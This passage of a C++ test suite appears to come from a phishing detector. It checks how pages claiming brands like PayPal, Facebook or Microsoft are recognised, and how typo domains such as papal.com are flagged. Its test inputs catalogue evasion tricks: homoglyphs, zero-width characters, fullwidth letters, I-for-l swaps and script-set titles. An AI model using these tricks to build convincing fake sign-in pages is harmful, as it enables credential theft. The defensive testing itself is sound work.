      {"a soft hyphen", "<title>Pay&shy;Pal</title>", "", "paypal"},
      {"a joiner", "<title>F&#x200D;acebook</title>", "", "meta"},
      {"a Cyrillic a", "<title>F\u0430cebook</title>", "", "meta"},
      {"fullwidth letters", "<title>&#xFF26;&#xFF41;&#xFF43;&#xFF45;&#xFF42;&#xFF4F;&#xFF4F;&#xFF4B;</title>", "",
       "meta"},
      {"mathematical letters", "<title>&#x1D40F;&#x1D41A;&#x1D432;&#x1D40F;&#x1D41A;&#x1D425;</title>", "", "paypal"},
      {"spelled letter by letter", "", "<h1>F a c e b o o k</h1>", "meta"},
      {"a title set by a script", "<script>document.title = \"\\u0046acebook \\x2d Log in\";</script>", "",
       "meta"},
      // Read in the case it is written: a capital I is drawn as an l.
      {"a capital I for an l", "<title>PayPaI</title>", "", "paypal"},
      {"a capital I for an l in a heading", "", "<h1>Log in to your PayPaI account</h1>", "paypal"},
      {"capitals with a zero for an O", "<title>MICR0SOFT ACCOUNT</title>", "", "microsoft"},
      {"a digit 1 for an l", "<title>PayPa1</title>", "", "paypal"},
      {"small capitals", "<title>\u1d18\u1d00\u028f\u1d18\u1d00\u029f</title>", "", "paypal"},
      {"a combining mark on a letter", "<title>P\u0323ayPal</title>", "", "paypal"},
      {"marks on every letter", "", "<h1>D\u0301r\u0301o\u0301p\u0301b\u0301o\u0301x\u0301</h1>", "dropbox"},
      // What must not count.
      {"sign in with, hidden by a zero-width space", "<title>Sign in with G&#8203;oogle</title>", "", ""},
      {"sign in with, a capital I for an l", "<title>Pay with PayPaI</title>", "", ""},
      {"letters too few to be a name", "", "<h1>I O S</h1>", ""},
      {"a script title beside a real one", "<title>Notes</title><script>document.title = 'Facebook';</script>", "",
       ""},
      {"a comparison, not an assignment", "<script>if (document.title == 'Facebook') go();</script>", "", ""},
      {"an icon file named after the brand", "<link rel=\"icon\" href=\"img/instagram-favicon.ico\">", "", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(claimed(doc(c.head, c.body)), c.brand);
  }
}

// The brand table's words are folded when the program is built; a scan reads those, so they must be what
// folding the words gives now, for every word of every row (the table's own escapes and ICU's answers
// among them).
TEST(BrandClaims, WordsFoldedAtBuildAreTheWordsFoldedNow) {
  const auto brands = brand_table();
  std::size_t words = 0;
  for (std::size_t row = 0; row < brands.size(); ++row)
    for (std::size_t i = 0; i < brands[row].words.size(); ++i, ++words)
      for (Fold fold : {Fold::lower_first, Fold::as_written})
        ASSERT_EQ(folded_brand_word(row, i, fold), fold_claim_text(brands[row].words[i], fold))
            << brands[row].key << " word " << i;
  EXPECT_GT(words, brands.size());
}

// Where a page's links, icons and hidden fields point names no brand: every self-hosted product's sign-in
// page links home to its maker (a WordPress login's heading links to wordpress.org).
TEST(BrandClaims, AddressesOnABrandsSiteClaimNothing) {
  const std::string cases[] = {
      doc("", "<h1 class=\"passport-Logo\"><a href=\"https://yandex.com\"><span></span></a></h1>"),
      doc("", "<a href=\"https://www.paypal.com/\"><h1>Welcome back</h1></a>"),
      doc("<link rel=\"shortcut icon\" href=\"//www.paypalobjects.com/favicon.ico\">", ""),
      doc("<link rel=\"canonical\" href=\"https://www.dropbox.com/login\">", ""),
      doc("", "<form action=\"login.php\"><input type=\"hidden\" name=\"retpath\" value=\"https://mail.yandex.com/\">"
              "<input name=\"login\"><input type=\"password\"></form>"),
      doc("", "<h1><a href=\"https://github.com/owner/project\">Project</a></h1>"),
  };
  for (const std::string& html : cases) {
    SCOPED_TRACE(html);
    EXPECT_EQ(claimed(html), "");
  }
}

// What the browser drew of the headings and logos counts where the markup reads otherwise: a name put in by
// a style sheet, reversed in the markup and drawn in reading order. A drawn logo that links to another site
// counts as little as it does in the markup, and a heading drawn as it is written is not counted twice.
TEST(BrandClaims, DrawnTextOfHeadingsAndLogos) {
  const std::string reversed = doc("", "<h1>laPyaP</h1>");
  EXPECT_EQ(claimed(reversed), "");
  EXPECT_EQ(claimed(reversed, "example.org", {{"PayPal", false, ""}}), "paypal");
  EXPECT_EQ(claimed(doc("", "<div class=\"logo\"></div>"), "example.org", {{" PayPaI ", true, "https://example.org/"}}),
            "paypal");
  EXPECT_EQ(claimed(doc("", "<div class=\"logo\"></div>"), "example.org", {{"PayPal", true, "https://www.paypal.com/"}}),
            "");
  // Microsoft in the heading and Yahoo in the title tie, and the later row wins, drawn heading or not.
  const std::string tie = doc("<title>Yahoo</title>", "<h1>Microsoft</h1>");
  EXPECT_EQ(claimed(tie), "yahoo");
  EXPECT_EQ(claimed(tie, "example.org", {{"Microsoft\u2122", false, ""}}), "yahoo");
}

}  // namespace
}  // namespace quorvel::analysis::testing

namespace quorvel::analysis::testing {
namespace {

// The classic typo domains are a letter from the brand whatever else the word means: a sign-in page at
// one of them imitates the brand.
TEST(SpoofHost, TypoDomainsOfABrandAreOneLetterOffEvenWhenTheyAreWords) {
  const std::pair<std::string, std::string_view> typos[] = {
      {"papal.com", "PayPal"}, {"goggle.com", "Google"}, {"amazons.com", "Amazon"}, {"fiver.com", "Fiverr"}};
  for (const auto& [host, brand] : typos) {
    SCOPED_TRACE(host);
    SpoofHost h = analyze_spoof_host("https://" + host + "/");
    ASSERT_TRUE(h.lookalike);
    EXPECT_EQ(h.lookalike->kind, LookalikeKind::one_letter_off);
    EXPECT_EQ(h.lookalike->brand->name, brand);
  }
}

}  // namespace
}  // namespace quorvel::analysis::testing
